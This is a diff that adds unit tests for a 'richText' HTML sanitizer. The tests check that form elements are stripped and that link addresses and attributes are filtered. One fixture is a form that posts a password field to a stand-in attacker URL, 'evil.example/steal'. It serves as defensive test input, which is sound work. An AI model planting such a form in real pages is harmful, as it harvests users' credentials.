@@ -36,3 +36,25 @@ describe('richText', () => {
 
   it.each([null, undefined, ''])('%s gives the empty text', (html) => expect(richText(html)).toBe(''))
 })
+
+describe('richText: forms and links', () => {
+  it('removes forms and every field of them', () => {
+    const out = parse(
+      richText('<form action="https://evil.example/steal"><input name="pwd"><textarea></textarea><select><option>1</option></select><button formaction="https://evil.example">提交</button></form><p>正文</p>'),
+    )
+    for (const tag of ['form', 'input', 'textarea', 'select', 'option', 'button']) expect(out.querySelector(tag)).toBeNull()
+    expect(out.querySelector('p')?.textContent).toBe('正文')
+    expect(out.innerHTML).not.toContain('evil.example')
+  })
+
+  it.each([
+    ['an http(s) link keeps its address, opened without a window handle', '<a href="https://shop.example/help" target="_top">帮助</a>', 'https://shop.example/help'],
+    ['a link into the app itself loses it', '<a href="/#/pages/mine/mine">我的</a>', null],
+    ['a mail link loses it', '<a href="mailto:a@b.c">写信</a>', null],
+  ])('%s', (_case, html, href) => {
+    const link = parse(richText(html)).querySelector('a')!
+    expect(link.getAttribute('href')).toBe(href)
+    expect(link.hasAttribute('target')).toBe(false)
+    if (href) expect(link.getAttribute('rel')).toBe('noopener noreferrer')
+  })
+})
